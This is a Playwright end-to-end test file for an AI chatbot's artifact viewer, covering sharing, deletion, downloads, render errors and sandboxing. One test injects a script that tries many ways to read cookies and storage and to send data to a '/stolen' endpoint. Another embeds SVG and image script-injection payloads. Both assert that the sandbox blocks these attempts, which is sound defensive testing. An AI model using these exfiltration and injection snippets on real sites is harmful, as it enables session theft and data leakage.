import { statSync } from 'node:fs'
import type { Page } from '@playwright/test'
import { expect, test } from './fixtures'

const API = '/ai-chatbot/v2/api'

const cards = (page: Page) => page.getByTestId('artifact-card')
const card = (page: Page, title: string) => cards(page).filter({ hasText: title }).first()
/** The document in the visible artifact frame. */
const inside = (page: Page) => page.frameLocator('iframe[sandbox]:visible').last()
const find = (page: Page, text: string) => page.getByPlaceholder('Search artifacts').fill(text)

async function choose(page: Page, action: string) {
  await page.getByTestId('artifact-more').click()
  await page.getByTestId('artifact-menu').getByText(action).click()
}

/** Opens an artifact with the given content, which does not exist on the back end. */
async function openMade(page: Page, content: string, artifactType = 'text/html', variant = 'page') {
  await page.route('**/artifacts/made/content', (route) =>
    route.fulfill({ json: { data: { content, artifactType, variant, thumbnailUrl: 'none' } } }),
  )
  await page.goto('/artifact-viewer?artifactId=made&artifactType=x&title=Made')
}

test('an artifact can be found, used and shared with two colleagues', async ({ page, backend, openApp }) => {
  await openApp(page, '/artifacts', 'james.okoro')
  await page.getByText('React file').click()
  await find(page, ' OVERTIME ')
  await card(page, 'Overtime pay').click()
  await inside(page).getByLabel('Hours').fill('10')
  await expect(inside(page).getByText('225.00')).toBeVisible()

  await choose(page, 'Share artifact')
  await page.getByText('Share and copy link').click()
  await page.getByText('Specific people').click()
  await page.getByTestId('artifact-grantees').click()
  const search = page.getByPlaceholder('Search by name or domain account')
  for (const name of ['Mai Tr', 'Linh Ng']) {
    await search.fill(name)
    await page.getByTestId('suggestion').first().click()
  }
  await expect(page.getByTestId('chosen-person')).toHaveCount(2)
  await page.getByText('Apply').click()
  await expect(search).toBeHidden()
  await expect(page.getByTestId('artifact-grantees')).toHaveText('2 people selected')
  await page.getByTestId('artifact-version').click()
  await page.getByRole('menuitem', { name: /^Version 1 — / }).click()
  await expect(page.getByTestId('artifact-version')).toContainText('Version 1 — ')
  const sent = (await backend.requests(`${API}/conversations`)).filter(({ method }) => method === 'POST')
  expect(sent.at(-1)?.body).toMatchObject({ visibility: 'SPECIFIC', grantees: ['mai.tran', 'linh.nguyen'] })

  const address = await page.getByText(/^http:.*\/ai-agents\/artifacts\//).innerText()
  await openApp(page, address, 'mai.tran')
  await expect(inside(page).getByText('Overtime pay')).toBeVisible()
})

test('a deleted artifact disappears from the list, and a failed deletion shows an error', async ({
  page,
  backend,
  openApp,
}) => {
  await openApp(page, '/artifacts', 'james.okoro')
  await find(page, 'overtime')
  await card(page, 'Overtime pay').click()
  await choose(page, 'Delete')
  await backend.fault({ path: `${API}/artifacts/*`, method: 'DELETE', kind: 500, times: 1 })
  await page.getByTestId('alert-modal').getByText('Delete', { exact: true }).click()
  await expect(page.getByText('Failed to delete artifact')).toBeVisible()
  await choose(page, 'Delete')
  await page.getByTestId('alert-modal').getByText('Delete', { exact: true }).click()
  await expect(page.getByText('Artifact deleted successfully')).toBeVisible()
  await expect(page.getByText('No artifacts found')).toBeVisible()
})

test('Create artifact starts a chat, and the answer shows the artifact at its full height', async ({
  page,
  backend,
  openApp,
}) => {
  await backend.control('settings', { remoteSettings: { assistant_pace: '0' } })
  await openApp(page, '/ai-agents/chat')
  await page.getByRole('button', { name: 'More' }).click()
  await page.getByRole('menuitem', { name: 'Artifacts' }).click()
  await page.getByText('Create artifact').click()
  await page.getByText('Chart', { exact: true }).click()
  await expect(page.getByRole('textbox').last()).toHaveValue(/^Draw a bar chart/)
  await page.getByTestId('send-question').click()

  const panel = page.getByTestId('artifact-panel')
  await expect(inside(page).getByText('Revenue by quarter')).toBeVisible()
  await expect(async () => {
    const needed = await inside(page)
      .locator('html')
      .evaluate((root) => root.scrollHeight)
    expect((await panel.boundingBox())?.height).toBe(needed)
    expect(needed).toBeGreaterThan(300)
  }).toPass()

  await page.getByText('Building it').click()
  await page.getByText('preview', { exact: true }).click()
  await expect(page.getByText('$ preview revenue --width 375')).toBeVisible()
  await expect(page.getByTestId('process-step').last()).toHaveText('Completed')
})

test('a link in an artifact opens a new browser tab, but only when the user clicks it', async ({
  page,
  backend,
  openApp,
  context,
}) => {
  await backend.control('settings', { remoteSettings: { assistant_pace: '0' } })
  const artifact = {
    identifier: 'a',
    artifactType: 'text/html',
    variant: 'page',
    content:
      '<body style="margin:0;min-height:100vh;padding:9px"><a href="https://example.com/x">Read on</a><script>setTimeout(() => { const a = document.querySelector("a"); a.click(); const say = (more) => parent.postMessage({ link: a.href, ...more }, "*"); say(); addEventListener("message", ({ data }) => say({ key: data.key })); parent.postMessage({ ready: true }, "*"); setTimeout(() => { a.title = "tried" }, 300) }, 100)</script>',
    done: true,
  }
  await page.route('**/messages/v2/ask', (route) =>
    route.fulfill({
      contentType: 'text/event-stream',
      body: [
        { type: 'conversation', id: 'c1', name: 'A' },
        { type: 'artifact', artifact },
        { messageId: 'm1' },
      ]
        .map((event) => `data: ${JSON.stringify(event)}\n\n`)
        .join(''),
    }),
  )
  await context.route('https://example.com/**', (route) => route.fulfill({ body: 'Outside' }))
  await openApp(page, '/ai-agents/chat')
  await page.getByRole('textbox').last().fill('Show me')
  await page.getByTestId('send-question').click()
  const link = inside(page).getByText('Read on')
  await expect(link).toHaveAttribute('title', 'tried')
  const opened = page.waitForEvent('popup')
  await link.click()
  expect((await opened).url()).toBe('https://example.com/x')
  await expect(link).toBeVisible()
  expect(context.pages()).toHaveLength(2) // a click by the page's own script opens nothing
  // The page is always a little higher than its frame. The frame must not keep growing.
  expect((await page.getByTestId('artifact-panel').boundingBox())?.height).toBeLessThan(300)
})

test('buttons and links in an artifact work, but cannot navigate away from it', async ({ page, openApp }) => {
  await openApp(page, '/artifacts')
  await openMade(
    page,
    `<script>const say = (text) => { document.querySelector('output').textContent += text + ' ' }</script><output></output>
    <form onsubmit="say('sent'); return false"><button>Send</button></form>
    <a href="/tab" onclick="say('switched'); return false">Switch</a>
    <form><button>Reload</button></form><a href="">Home</a><a href="https://example.com">Away</a>
    <button onclick="setTimeout(() => { location.href = 'https://example.com' }, 1500)">Leave</button>`,
  )
  for (const name of ['Reload', 'Home', 'Away', 'Send', 'Switch']) {
    await inside(page).getByText(name, { exact: true }).click()
  }
  const said = inside(page).locator('output')
  await expect(said).toHaveText('sent switched')
  await inside(page).getByText('Leave').click()
  await expect(said).toHaveText('') // the page has been reloaded

  // A link to an anchor in the page adds no entry to the browser's history.
  await openMade(page, '<a href="#end">Down</a><p style="height:2000px"></p><h1 id="end">The end</h1>')
  await expect(inside(page).getByText('Down')).toBeVisible()
  const steps = await page.evaluate(() => history.length)
  await inside(page).getByText('Down').click()
  await expect(inside(page).getByText('The end')).toBeInViewport()
  expect(await page.evaluate(() => history.length)).toBe(steps)
  // A page that navigates away right after each load is shown without its scripts.
  await openMade(page, '<p>Stay</p><script>location.href = "/"</script>')
  await expect(inside(page).getByText('Stay')).toBeVisible()
})

test('an artifact cannot access the session or the app, and loads only pictures from the network', async ({
  page,
  backend,
  openApp,
}) => {
  await openApp(page, '/artifacts')
  const ways = {
    storage: 'localStorage.length',
    database: 'indexedDB.open("x")',
    cookies: 'document.cookie',
    app: 'parent.document.title',
    top: 'top.location.href',
    request: 'await fetch(there)',
    older:
      'await new Promise((ok, no) => { const r = new XMLHttpRequest(); r.onload = ok; r.onerror = no; r.open("GET", there); r.send() })',
    socket:
      'await new Promise((ok, no) => { const s = new WebSocket(there.replace("http", "ws")); s.onopen = ok; s.onerror = no })',
    script:
      'await new Promise((ok, no) => document.head.append(Object.assign(document.createElement("script"), { src: there, onload: ok, onerror: no })))',
    picture:
      'await new Promise((ok, no) => Object.assign(new Image(), { onload: ok, onerror: no }).src = there)',
    worker: 'new Worker(there)',
    window: 'if (!open(there)) throw 0',
    call: 'new RTCPeerConnection()',
    'call of a frame': `await new Promise((ok, no) => {
      onmessage = ({ data }) => data === 'function' ? ok() : data === 'undefined' && no()
      const srcdoc = '<script>parent.postMessage(typeof RTCPeerConnection, "*")<\\/script>'
      document.body.append(Object.assign(document.createElement('iframe'), { srcdoc }))
    })`,
    'fetching ahead':
      'if (Object.assign(document.createElement("link"), { rel: "prefetch" }).relList) ; else throw 0',
  }
  const attempts = Object.entries(ways)
    .map(([name, way]) => `try { ${way}; done.push("${name}") } catch {}`)
    .join('\n')
  const attack = `const there = "${backend.url}/stolen"; const done = []; (async () => {
    ${attempts}
    navigator.sendBeacon?.(there)
    document.body.append("Reached: " + (done.join() || "nothing"))
  })()`
  await openMade(page, `<p>Hello</p><script>${attack}</script>`)
  await expect(inside(page).getByText('Reached:')).toHaveText(/Reached: nothing/)

  // An SVG drawing runs no scripts, neither from script elements nor from attributes.
  const drawing = `<svg viewBox="0 0 9 9" onload="this.textContent = 'ran'"><text>safe</text><script>document.body.textContent = 'ran'</script></svg><img src="x" onerror="document.body.textContent = 'ran'">`
  await openMade(page, drawing, 'image/svg+xml')
  await expect(inside(page).locator('svg text')).toHaveText('safe')

  // The initial page of the frames has no origin, even if it is opened directly.
  await page.goto('/document-frame.html')
  expect(await page.evaluate(() => self.origin)).toBe('null')
  expect(await backend.requests('/stolen')).toEqual([])
})

test('an artifact can be downloaded as SVG and PNG, and its thumbnail is uploaded', async ({
  page,
  openApp,
}) => {
  await openApp(page, '/artifacts', 'james.okoro')
  const picture = page.waitForRequest((request) => request.url().endsWith('/thumbnail'))
  await find(page, 'leave request')
  await card(page, 'Leave request').click()
  await picture

  for (const [format, name, least] of [
    ['SVG', 'Leave-request.svg', 1000],
    ['PNG', 'Leave-request.png', 5000],
  ] as const) {
    const saved = page.waitForEvent('download')
    await choose(page, `Download as ${format}`)
    const file = await saved
    expect(file.suggestedFilename()).toBe(name)
    expect(statSync(await file.path()).size).toBeGreaterThan(least)
  }
  // The picture leaves out what cannot be drawn, such as invalid attributes and missing images.
  await openMade(
    page,
    '<!-- a -- b --><button @click="order">Order</button><img src="https://pictures.invalid/soup.png">',
  )
  const made = page.waitForEvent('download')
  await choose(page, 'Download as PNG')
  await made
  await openMade(page, '<p>No canvas</p>', 'text/html', 'chart')
  await choose(page, 'Download as PNG')
  await expect(page.getByText('Download failed')).toBeVisible()
})

test('an artifact that cannot be rendered shows the reason', async ({ page, openApp }) => {
  await openApp(page, '/artifacts')
  await openMade(page, 'import "weather"; export default () => null', 'application/vnd.artifact.react')
  await expect(inside(page).getByText('Render error: Module not available in sandbox: weather')).toBeVisible()
  await openMade(
    page,
    'export default () => { throw new Error("Too hot") }',
    'application/vnd.artifact.react',
  )
  await expect(inside(page).getByText('Render error: Too hot')).toBeVisible()
  await openMade(page, '', 'application/pdf')
  await expect(page.getByText('Unsupported artifact type: application/pdf')).toBeVisible()
})

test('the artifact list and the share sheet each show an error if their request fails', async ({
  page,
  backend,
  openApp,
}) => {
  await backend.fault({ path: `${API}/artifacts`, kind: 500, times: 1 })
  await openApp(page, '/artifacts', 'james.okoro')
  await page.getByRole('button', { name: 'Try again' }).click()
  await cards(page).first().waitFor()

  // If the share state fails to load, the sheet must not say "Not shared".
  await backend.fault({ path: `${API}/conversations/*/artifact-files/share`, kind: 500 })
  await find(page, 'overtime')
  await card(page, 'Overtime pay').click()
  await choose(page, 'Share artifact')
  await expect(page.getByTestId('snack-bar')).toHaveText('Something wrong, please try again.')
  await expect(page.getByText('Not shared')).toHaveCount(0)
  await page.getByRole('button', { name: 'Go back' }).last().click()
  await expect(page.getByTestId('artifact-viewer')).toHaveCount(0)
})

test('the artifact viewer shows a lost connection differently from a missing artifact', async ({
  page,
  openApp,
  context,
}) => {
  await openApp(page, '/artifacts', 'james.okoro')
  // Open the viewer once before going offline, so that its code has loaded.
  await cards(page).first().click()
  await expect(page.getByTestId('artifact-viewer')).toBeVisible()
  await page.goBack()
  await expect(page.getByTestId('artifact-viewer')).toBeHidden()
  await context.setOffline(true)
  await cards(page).nth(1).click()
  await expect(page.getByText('No internet connection.').filter({ visible: true })).toBeVisible()
  await expect(page.getByTestId('artifact-more')).toBeDisabled()
  await context.setOffline(false)
  await expect(page.getByTestId('artifact-viewer')).toBeVisible()

  await page.goto('/artifact-viewer?artifactPath=nowhere')
  await expect(page.getByText("Couldn't open this artifact")).toBeVisible()
})
